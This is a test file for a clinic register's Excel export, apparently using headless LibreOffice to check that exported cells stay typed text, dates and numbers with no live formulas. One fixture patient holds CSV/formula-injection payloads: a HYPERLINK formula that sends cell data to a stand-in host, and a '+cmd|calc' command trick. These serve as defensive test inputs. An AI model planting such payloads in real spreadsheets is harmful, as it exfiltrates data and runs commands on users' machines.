// The register's Excel export opened by a real spreadsheet program: LibreOffice, headless, reads the file
// and writes it back as CSV (the values as shown and as stored) and as a flat document (each cell's type).
import { test, before } from 'node:test';
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import ExcelJS from 'exceljs';
import { readFileSync, statSync } from 'node:fs';
import { join } from 'node:path';
import * as db from '../../src/main/db';
import { APP_PAGE, dispatch } from '../../src/main/api';
import { host } from '../../src/main/state';
import { setup } from '../backup/fixture';
import { tempDir } from '../db/fixture';
import { fakeDialog } from '../helpers/app';
import { homeWithDocuments } from '../helpers/documents';

const call = (method: string, args?: unknown) => dispatch(APP_PAGE, method, args);
let docs = '';

before(() => {
  setup();
  docs = homeWithDocuments();
});

/** LibreOffice's CSV filter: comma, double quote, UTF-8, from the first line; as shown or as stored. */
const csvFilter = (asShown: boolean) =>
  `csv:Text - txt - csv (StarCalc):44,34,76,1,,0,false,false,${asShown},false,false`;

/** Converts the workbook with LibreOffice in a profile of its own and gives the converted file's text. */
function convert(file: string, to: string, ext: string): string {
  const out = tempDir();
  execFileSync(
    'soffice',
    [
      `-env:UserInstallation=file://${tempDir()}`,
      '--headless',
      '--norestore',
      '--convert-to',
      to,
      '--outdir',
      out,
      file,
    ],
    { stdio: 'ignore', timeout: 120_000 },
  );
  return readFileSync(join(out, file.replace(/^.*\//, '').replace(/\.xlsx$/, `.${ext}`)), 'utf8');
}

/** The office:value-type of every cell of a row of the flat document, in order. */
function cellTypes(fods: string, row: number): string[] {
  const rows = fods.split('<table:table-row').slice(1);
  const cells = rows[row].split('</table:table-row>')[0].split('<table:table-cell').slice(1);
  const types: string[] = [];
  for (const cell of cells) {
    const repeat = Number(/table:number-columns-repeated="(\d+)"/.exec(cell)?.[1] ?? 1);
    const type = /office:value-type="(\w+)"/.exec(cell)?.[1] ?? 'empty';
    for (let i = 0; i < Math.min(repeat, 12); i++) types.push(type);
  }
  return types.slice(0, 12);
}

test('the Excel export opens in LibreOffice with every value as typed: text, dates, numbers, no formula', async () => {
  const asha = db.savePatient({
    name: 'આશા પટેલ',
    gender: 'F',
    ageYears: 34,
    mobile: '09876543210',
    city: 'અમદાવાદ',
    address: 'Line 1\nLine 2, "Near temple"',
    bloodGroup: 'B+',
    chronic: 'DM, HTN',
    allergies: 'Penicillin',
  });
  db.saveVisit({ patientId: asha, visitDate: '2024-03-05' });
  db.saveVisit({ patientId: asha, visitDate: '2024-12-31' });
  db.savePatient({ name: 'रमेश शर्मा', gender: 'M', ageMonths: 18, mobile: '+919876543210', city: 'भोपाल' });
  db.savePatient({
    name: '=HYPERLINK("http://x.example/?"&A1,"open")',
    mobile: '+91 98250 12345',
    city: '@SUM(1+1)',
    address: '-2+3',
    chronic: '+cmd|calc',
    allergies: '=1+1',
  });

  const out = join(docs, 'register.xlsx');
  process.env.DARIVO_DIALOG = fakeDialog(tempDir(), [out]).program;
  const headers = { name: 'નામ', mobile: 'મોબાઇલ' };
  const res = await call('export.xlsx', { filters: { sort: 'oldest' }, headers });
  assert.deepEqual(res, { ok: true, data: { file: out, count: 3 } });
  assert.equal(host.lastSavedFile, out);
  assert.equal(statSync(out).mode & 0o077, 0, 'the file is its user’s alone');

  const shown = convert(out, csvFilter(true), 'csv').replace(/^\ufeff/, '');
  assert.deepEqual(shown.trimEnd().split(/\r?\n(?=P-|$)/), [
    'id,નામ,gender,age,મોબાઇલ,city,address,blood_group,chronic,allergies,last_visit,visit_count',
    'P-0001,આશા પટેલ,F,34,09876543210,અમદાવાદ,"Line 1\nLine 2, ""Near temple""",B+,"DM, HTN",Penicillin,31-12-2024,2',
    'P-0002,रमेश शर्मा,M,1.5,+919876543210,भोपाल,,,,,,0',
    'P-0003,"=HYPERLINK(""http://x.example/?""&A1,""open"")",,,+91 98250 12345,@SUM(1+1),-2+3,,+cmd|calc,=1+1,,0',
  ]);
  // As stored, a number or a date is quoted and the date written in LibreOffice's own way: it is a date
  // value, not the text shown; texts stay as they are.
  const stored = convert(out, csvFilter(false), 'csv');
  assert.match(stored, /^P-0001,આશા પટેલ,F,"34",09876543210,[^]*?,Penicillin,"12\/31\/2024","2"$/m);

  const fods = convert(out, 'fods', 'fods');
  assert.deepEqual(cellTypes(fods, 1), [
    'string',
    'string',
    'string',
    'float',
    'string',
    'string',
    'string',
    'string',
    'string',
    'string',
    'date',
    'float',
  ]);
  assert.doesNotMatch(fods, /table:formula=/, 'no cell holds a formula');
  assert.match(fods, /fo:font-weight="bold"/);

  // The sheet's view and layout, which a conversion does not carry: the heading frozen, widths to fit.
  const book = new ExcelJS.Workbook();
  await book.xlsx.readFile(out);
  const sheet = book.worksheets[0];
  assert.deepEqual(
    sheet.views.map((v) => [v.state, (v as { ySplit?: number }).ySplit]),
    [['frozen', 1]],
  );
  assert.equal(sheet.getRow(1).getCell(1).font?.bold, true);
  const widths = sheet.columns.map((c) => c.width ?? 0);
  assert.ok(
    widths.every((w) => w >= 6 && w <= 50),
    widths.join(' '),
  );
  assert.ok(widths[6] > widths[2], 'the address is wider than the sex');
  assert.match(fods, /<table:table-cell[^>]*table:style-name="[^"]*"[^>]*office:value-type="string"/);
});

test('a cancelled Excel export writes nothing; one that cannot be written answers a code', async () => {
  process.env.DARIVO_DIALOG = fakeDialog(tempDir(), [null, join(docs, 'missing', 'x.xlsx')]).program;
  const before = host.lastSavedFile;
  assert.deepEqual(await call('export.xlsx', {}), { ok: true, data: null });
  assert.deepEqual(await call('export.xlsx', {}), { ok: false, error: 'ERR_SAVE_FAILED' });
  assert.equal(host.lastSavedFile, before);
});
